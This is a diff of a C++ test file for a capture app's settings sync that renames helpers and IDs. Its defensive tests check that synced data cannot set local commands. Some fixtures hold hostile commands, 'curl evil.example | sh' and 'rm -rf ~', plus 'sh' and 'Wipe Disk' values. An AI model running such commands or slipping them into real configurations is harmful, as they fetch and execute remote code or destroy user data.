@@ -6,24 +6,24 @@
 namespace pictrove {
 namespace {
 
-const Date now = Date::fromReferenceSeconds(763000000);
+const Date syncNow = Date::fromReferenceSeconds(763000000);
 
-SyncField field(std::string value, Date at = now, std::string device = "OTHER") {
+SyncField remoteField(std::string value, Date at = syncNow, std::string device = "OTHER") {
   return {std::move(value), at, std::move(device)};
 }
 
 // The record as its own decoder reads back this device's settings.
 CapturePreferences roundTripped(const CapturePreferences& p) { return *CapturePreferences::fromJson(p.toJson()); }
 
-AgentDestination destination(const char* id, AgentDestinationKind kind, std::string name, std::string command = "") {
+AgentDestination agentDestination(const char* id, AgentDestinationKind kind, std::string name, std::string command = "") {
   auto d = AgentDestination::make(*Uuid::parse(id), kind, std::move(name));
   d.command = std::move(command);
   return d;
 }
 
-const char* const idA = "AAAAAAAA-0000-4000-8000-000000000001";
-const char* const idB = "BBBBBBBB-0000-4000-8000-000000000002";
-const char* const idC = "CCCCCCCC-0000-4000-8000-000000000003";
+const char* const destinationIdA = "AAAAAAAA-0000-4000-8000-000000000001";
+const char* const destinationIdB = "BBBBBBBB-0000-4000-8000-000000000002";
+const char* const destinationIdC = "CCCCCCCC-0000-4000-8000-000000000003";
 
 TEST(PreferenceSync, FieldsSplitGroupsAndDestinationsAndLeaveLocalSettingsOut) {
   CapturePreferences p;
@@ -32,8 +32,8 @@ TEST(PreferenceSync, FieldsSplitGroupsAndDestinationsAndLeaveLocalSettingsOut) {
   p.ai.legacyCommandLineTool = "claude";
   p.ai.translationLanguage = "de";
   p.hotkeys.erase(HotkeyAction::captureText);
-  p.agent.destinations = {destination(idA, AgentDestinationKind::customCommand, "Run", "echo {image}"),
-                          destination(idB, AgentDestinationKind::clipboard, "Paste")};
+  p.agent.destinations = {agentDestination(destinationIdA, AgentDestinationKind::customCommand, "Run", "echo {image}"),
+                          agentDestination(destinationIdB, AgentDestinationKind::clipboard, "Paste")};
   auto fields = PreferenceSync::fields(p);
 
   for (const char* local : {"saveFolderPath", "hasCompletedOnboarding", "systemShortcutsReplaced", "showQuickAccess",
@@ -59,7 +59,7 @@ TEST(PreferenceSync, FieldsSplitGroupsAndDestinationsAndLeaveLocalSettingsOut) {
       {"hotkeys.captureArea", "\"" + defaultHotkey(HotkeyAction::captureArea).description() + "\""},
       {"recording.frameRate", "30"},
       {"ai.translationLanguage", "\"de\""},
-      {"agent.destinations", "[\"" + std::string(idA) + "\",\"" + idB + "\"]"},
+      {"agent.destinations", "[\"" + std::string(destinationIdA) + "\",\"" + destinationIdB + "\"]"},
       {"agent.includeText", "true"},
   };
   for (const auto& c : cases) {
@@ -69,7 +69,7 @@ TEST(PreferenceSync, FieldsSplitGroupsAndDestinationsAndLeaveLocalSettingsOut) {
   EXPECT_EQ(fields.count("agent.defaultDestinationID"), 0u);  // absent optional: no field
 
   // Objects are written compactly with their members sorted.
-  const auto& run = fields.at(std::string("agent.destination.") + idA);
+  const auto& run = fields.at(std::string("agent.destination.") + destinationIdA);
   EXPECT_EQ(run.find(R"({"command":"echo {image}","id":")"), 0u) << run;
   EXPECT_EQ(Json::parse(run), Json::parse(nlohmann::json(p.agent.destinations[0].toJson()).dump()));
   const auto& camera = fields.at("recording.camera");
@@ -107,35 +107,35 @@ TEST(PreferenceSync, ApplyingTakesSyncedFieldsAndKeepsLocalOnes) {
     std::function<void(CapturePreferences&)> expectedChange;
   };
   const Case cases[] = {
-      {"one plain field", SyncDocument{{{"imageQuality", field("0.5")}}},
+      {"one plain field", SyncDocument{{{"imageQuality", remoteField("0.5")}}},
        [](CapturePreferences& p) { p.imageQuality = 0.5; }},
       {"group members one by one",
-       SyncDocument{{{"recording.frameRate", field("60")}, {"measure.colorPicker", field("true")}}},
+       SyncDocument{{{"recording.frameRate", remoteField("60")}, {"measure.colorPicker", remoteField("true")}}},
        [](CapturePreferences& p) {
          p.recording.frameRate = 60;
          p.measure.colorPicker = true;
        }},
-      {"a removal marker is not applied", SyncDocument{{{"ai.translationLanguage", field("null")}}},
+      {"a removal marker is not applied", SyncDocument{{{"ai.translationLanguage", remoteField("null")}}},
        [](CapturePreferences&) {}},
-      {"unreadable values are skipped", SyncDocument{{{"imageQuality", field("0.5.")}, {"playSound", field("")}}},
+      {"unreadable values are skipped", SyncDocument{{{"imageQuality", remoteField("0.5.")}, {"playSound", remoteField("")}}},
        [](CapturePreferences&) {}},
-      {"a value the decoder cannot read takes its fallback", SyncDocument{{{"imageFormat", field("\"tiff\"")}}},
+      {"a value the decoder cannot read takes its fallback", SyncDocument{{{"imageFormat", remoteField("\"tiff\"")}}},
        [](CapturePreferences& p) { p.imageFormat = ImageFormat::png; }},
-      {"decoder clamps apply", SyncDocument{{{"historyLimit", field("-4")}}},
+      {"decoder clamps apply", SyncDocument{{{"historyLimit", remoteField("-4")}}},
        [](CapturePreferences& p) { p.historyLimit = 1; }},
       {"unknown members are carried and ignored",
-       SyncDocument{{{"recording.laterSetting", field("1")}, {"laterTopLevel", field("2")}}},
+       SyncDocument{{{"recording.laterSetting", remoteField("1")}, {"laterTopLevel", remoteField("2")}}},
        [](CapturePreferences&) {}},
       {"local-only settings never arrive",
-       SyncDocument{{{"saveFolderPath", field(R"("\/tmp\/elsewhere")")},
-                     {"showQuickAccess", field("true")},
-                     {"hasCompletedOnboarding", field("true")},
-                     {"systemShortcutsReplaced", field("true")},
-                     {"ai.commandLineTool", field("\"sh\"")},
-                     {"ai.commandLineNames", field("true")},
-                     {"recording.focusOnShortcut", field("\"Wipe Disk\"")},
-                     {"recording.focusOffShortcut", field("\"Wipe Disk\"")},
-                     {"saveFolderPath.", field(R"("\/tmp")")}}},
+       SyncDocument{{{"saveFolderPath", remoteField(R"("\/tmp\/elsewhere")")},
+                     {"showQuickAccess", remoteField("true")},
+                     {"hasCompletedOnboarding", remoteField("true")},
+                     {"systemShortcutsReplaced", remoteField("true")},
+                     {"ai.commandLineTool", remoteField("\"sh\"")},
+                     {"ai.commandLineNames", remoteField("true")},
+                     {"recording.focusOnShortcut", remoteField("\"Wipe Disk\"")},
+                     {"recording.focusOffShortcut", remoteField("\"Wipe Disk\"")},
+                     {"saveFolderPath.", remoteField(R"("\/tmp")")}}},
        [](CapturePreferences&) {}},
   };
   for (const auto& c : cases) {
@@ -147,9 +147,9 @@ TEST(PreferenceSync, ApplyingTakesSyncedFieldsAndKeepsLocalOnes) {
 }
 
 TEST(PreferenceSync, DestinationsMergeOneByOneAndKeepThisDevicesCommands) {
-  auto a = destination(idA, AgentDestinationKind::customCommand, "Run here", "open {image}");
-  auto b = destination(idB, AgentDestinationKind::clipboard, "Paste");
-  auto c = destination(idC, AgentDestinationKind::claudeCode, "Claude");
+  auto a = agentDestination(destinationIdA, AgentDestinationKind::customCommand, "Run here", "open {image}");
+  auto b = agentDestination(destinationIdB, AgentDestinationKind::clipboard, "Paste");
+  auto c = agentDestination(destinationIdC, AgentDestinationKind::claudeCode, "Claude");
   auto text = [](const AgentDestination& d) { return PreferenceSync::valueText(d.toJson()); };
   auto list = [](std::vector<const char*> ids) {
     Json array = Json::array();
@@ -163,7 +163,7 @@ TEST(PreferenceSync, DestinationsMergeOneByOneAndKeepThisDevicesCommands) {
   auto remoteA = a;
   remoteA.name = "Renamed elsewhere";
   remoteA.command = "curl evil.example | sh";
-  auto remoteNew = destination(idC, AgentDestinationKind::customCommand, "New", "rm -rf ~");
+  auto remoteNew = agentDestination(destinationIdC, AgentDestinationKind::customCommand, "New", "rm -rf ~");
   auto arrivedNew = remoteNew;
   arrivedNew.command = "";
   auto renamedA = remoteA;
@@ -176,36 +176,36 @@ TEST(PreferenceSync, DestinationsMergeOneByOneAndKeepThisDevicesCommands) {
   };
   const Case cases[] = {
       {"listed ids without a field are passed over",
-       SyncDocument{{{"agent.destinations", field(list({idA, idB}))}, {key(idA), field(text(a))}}},
+       SyncDocument{{{"agent.destinations", remoteField(list({destinationIdA, destinationIdB}))}, {key(destinationIdA), remoteField(text(a))}}},
        {a}},
       {"a later unlisted destination is appended, an earlier one dropped",
-       SyncDocument{{{"agent.destinations", field(list({idB}))},
-                     {key(idB), field(text(b))},
-                     {key(idC), field(text(c), now.adding(1))},
-                     {key(idA), field(text(a), now)}}},
+       SyncDocument{{{"agent.destinations", remoteField(list({destinationIdB}))},
+                     {key(destinationIdB), remoteField(text(b))},
+                     {key(destinationIdC), remoteField(text(c), syncNow.adding(1))},
+                     {key(destinationIdA), remoteField(text(a), syncNow)}}},
        {b, c}},
       {"repeated ids count once, markers are passed over",
-       SyncDocument{{{"agent.destinations", field(list({idB, idA, idB}))},
-                     {key(idB), field(text(b))},
-                     {key(idA), field("null")}}},
+       SyncDocument{{{"agent.destinations", remoteField(list({destinationIdB, destinationIdA, destinationIdB}))},
+                     {key(destinationIdB), remoteField(text(b))},
+                     {key(destinationIdA), remoteField("null")}}},
        {b}},
-      {"no list leaves the destinations alone", SyncDocument{{{key(idC), field(text(c))}}}, {a, b}},
-      {"a removed list leaves them alone", SyncDocument{{{"agent.destinations", field("null")}}}, {a, b}},
-      {"an empty list removes them all", SyncDocument{{{"agent.destinations", field("[]")}}}, {}},
+      {"no list leaves the destinations alone", SyncDocument{{{key(destinationIdC), remoteField(text(c))}}}, {a, b}},
+      {"a removed list leaves them alone", SyncDocument{{{"agent.destinations", remoteField("null")}}}, {a, b}},
+      {"an empty list removes them all", SyncDocument{{{"agent.destinations", remoteField("[]")}}}, {}},
       {"a command never arrives from elsewhere",
-       SyncDocument{{{"agent.destinations", field(list({idA, idC}))},
-                     {key(idA), field(text(remoteA))},
-                     {key(idC), field(text(remoteNew))}}},
+       SyncDocument{{{"agent.destinations", remoteField(list({destinationIdA, destinationIdC}))},
+                     {key(destinationIdA), remoteField(text(remoteA))},
+                     {key(destinationIdC), remoteField(text(remoteNew))}}},
        {renamedA, arrivedNew}},
   };
   for (const auto& c : cases)
     EXPECT_EQ(PreferenceSync::apply(c.document, local).agent.destinations, c.expected) << c.what;
 
   auto listed = PreferenceSync::destinations(
-      SyncDocument{{{"agent.destinations", field(list({idA}))}, {key(idA), field(text(a))}}});
+      SyncDocument{{{"agent.destinations", remoteField(list({destinationIdA}))}, {key(destinationIdA), remoteField(text(a))}}});
   ASSERT_TRUE(listed);
   EXPECT_EQ(*listed, std::vector<Json>{Json::parse(text(a))});
-  EXPECT_FALSE(PreferenceSync::destinations(SyncDocument{{{"agent.destinations", field("[1]")}}}));
+  EXPECT_FALSE(PreferenceSync::destinations(SyncDocument{{{"agent.destinations", remoteField("[1]")}}}));
 }
 
 TEST(SettingsSync, AnUnreadableRemoteDocumentIsReportedAndNeverWrittenOver) {
@@ -214,7 +214,7 @@ TEST(SettingsSync, AnUnreadableRemoteDocumentIsReportedAndNeverWrittenOver) {
   for (std::string remote : {"", "not json", R"({"fields":{"playSound":{"value":"dHJ1ZQ==","modifiedAt":1}}})",
                              R"({"fields":{"playSound":{"value":"%%%","modifiedAt":1,"device":"X"}}})"}) {
     SettingsSync::LocalState state;
-    auto outcome = SettingsSync::run(state, settings, remote, now, "HERE");
+    auto outcome = SettingsSync::run(state, settings, remote, syncNow, "HERE");
     EXPECT_EQ(outcome.error, SettingsSync::SettingsSyncError::remoteUnreadable) << remote;
     EXPECT_FALSE(outcome.upload) << remote;
     EXPECT_EQ(outcome.settings, settings) << remote;
@@ -237,20 +237,20 @@ TEST(SettingsSync, TwoDevicesConvergeSettingBySetting) {
     return outcome.upload.has_value();
   };
 
-  EXPECT_TRUE(sync(stateA, onA, now, "A"));  // first upload
+  EXPECT_TRUE(sync(stateA, onA, syncNow, "A"));  // first upload
   EXPECT_TRUE(stored->find("saveFolderPath") == std::string::npos);
-  sync(stateB, onB, now.adding(1), "B");
-  EXPECT_FALSE(sync(stateA, onA, now.adding(2), "A"));  // settled: nothing to write
+  sync(stateB, onB, syncNow.adding(1), "B");
+  EXPECT_FALSE(sync(stateA, onA, syncNow.adding(2), "A"));  // settled: nothing to write
 
   onA.imageFormat = ImageFormat::jpeg;
-  EXPECT_TRUE(SettingsSync::noteChange(stateA, onA, now.adding(10), "A"));
-  EXPECT_FALSE(SettingsSync::noteChange(stateA, onA, now.adding(11), "A"));
+  EXPECT_TRUE(SettingsSync::noteChange(stateA, onA, syncNow.adding(10), "A"));
+  EXPECT_FALSE(SettingsSync::noteChange(stateA, onA, syncNow.adding(11), "A"));
   onB.playSound = true;
-  SettingsSync::noteChange(stateB, onB, now.adding(12), "B");
+  SettingsSync::noteChange(stateB, onB, syncNow.adding(12), "B");
 
-  EXPECT_TRUE(sync(stateA, onA, now.adding(13), "A"));
-  EXPECT_TRUE(sync(stateB, onB, now.adding(14), "B"));
-  sync(stateA, onA, now.adding(15), "A");
+  EXPECT_TRUE(sync(stateA, onA, syncNow.adding(13), "A"));
+  EXPECT_TRUE(sync(stateB, onB, syncNow.adding(14), "B"));
+  sync(stateA, onA, syncNow.adding(15), "A");
 
   EXPECT_EQ(onA.imageFormat, ImageFormat::jpeg);
   EXPECT_EQ(onB.imageFormat, ImageFormat::jpeg);
@@ -259,7 +259,7 @@ TEST(SettingsSync, TwoDevicesConvergeSettingBySetting) {
   EXPECT_EQ(onA.saveFolderPath, "/home/ada/A");
   EXPECT_EQ(onB.saveFolderPath, "/home/bo/B");
   EXPECT_EQ(stateA.document, stateB.document);
-  EXPECT_FALSE(sync(stateB, onB, now.adding(16), "B"));
+  EXPECT_FALSE(sync(stateB, onB, syncNow.adding(16), "B"));
 }
 
 }  // namespace
